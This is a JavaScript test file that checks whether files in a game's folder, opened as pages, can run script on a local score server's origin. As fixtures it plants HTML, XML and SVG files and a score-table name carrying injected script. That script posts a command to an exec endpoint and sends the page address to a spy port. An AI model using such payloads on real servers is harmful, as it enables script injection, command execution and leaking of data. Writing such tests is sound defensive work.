// What a game's folder holds is served as data, never as a page of the
// server's origin.
"use strict";

const assert = require("assert/strict");
const fs = require("fs");
const path = require("path");
const http = require("http");
const { execFileSync } = require("child_process");
const { gameMovie } = require("../../player/swf.js");
const { main, scores, scoresWeb } = require("../browser_entry.js");
const { freshFolder } = require("../folders.js");
const { start } = require("../server.js");
const { newTab } = require("../watched_tabs.js");

// Files of the folder that a browser would run as pages, opened in a tab as
// a player or a link would open them: nothing of theirs runs on the server's
// origin, no command is carried out and nothing goes to another port.
async function filesOfTheFolderRunNothing(browser) {
  const heard = [];
  const listener = http.createServer((request, response) => { heard.push(request.url); response.end(); });
  await new Promise((resolve) => listener.listen(0, "127.0.0.1", resolve));
  const spy = `http://127.0.0.1:${listener.address().port}`;
  const folder = freshFolder("movie");
  fs.writeFileSync(path.join(folder, "game.swf"), gameMovie({ execs: [] }));
  const attack = `fetch(".scores-web/exec", { method: "POST", body: "scores.exe\\ths_reset\\tpwned.txt" });` +
    `new Image().src = "${spy}/" + encodeURIComponent(location.href);`;
  fs.writeFileSync(path.join(folder, "evil.html"), `<!doctype html><a id="a" href="${spy}/clicked">x</a><script>${attack}</script>`);
  fs.writeFileSync(path.join(folder, "evil.xml"), `<?xml version="1.0"?><html xmlns="http://www.w3.org/1999/xhtml">` +
    `<script>${attack}</script></html>`);
  fs.writeFileSync(path.join(folder, "evil.svg"), `<svg xmlns="http://www.w3.org/2000/svg"><script>${attack}</script></svg>`);
  // A table a movie wrote, named as a page, with a script for a name.
  execFileSync(scores, ["hs_eintrag", "x.html", `<script>${attack}</script>`, "5"], { cwd: folder });
  const server = await start(scoresWeb, path.join(folder, "game.swf"));
  const seen = [];
  try {
    for (const name of ["evil.html", "evil.xml", "evil.svg", "x.html"]) {
      const tab = await newTab(browser);
      let outcome;
      try {
        const answer = await tab.goto(server.address + name);
        outcome = `shown (${answer && answer.status()})`;
        // Were it shown, its link is clicked too.
        await tab.click("#a", { timeout: 1000 }).catch(() => {});
      } catch (error) {
        outcome = /Download/.test(error.message) ? "a download" : `refused (${error.message.split("\n")[0]})`;
      }
      await tab.waitForTimeout(500);
      await tab.close();
      seen.push(`${name}: ${outcome}`);
    }
  } finally {
    await server.stop();
    listener.close();
  }
  assert.deepEqual(heard, [], "another port heard from a file of the folder");
  assert.ok(!fs.existsSync(path.join(folder, "pwned.txt")), "a file of the folder carried out a command");
  return seen.join(", ") + "; nothing ran, nothing sent";
}

main([["files of the folder opened as pages", filesOfTheFolderRunNothing]]);
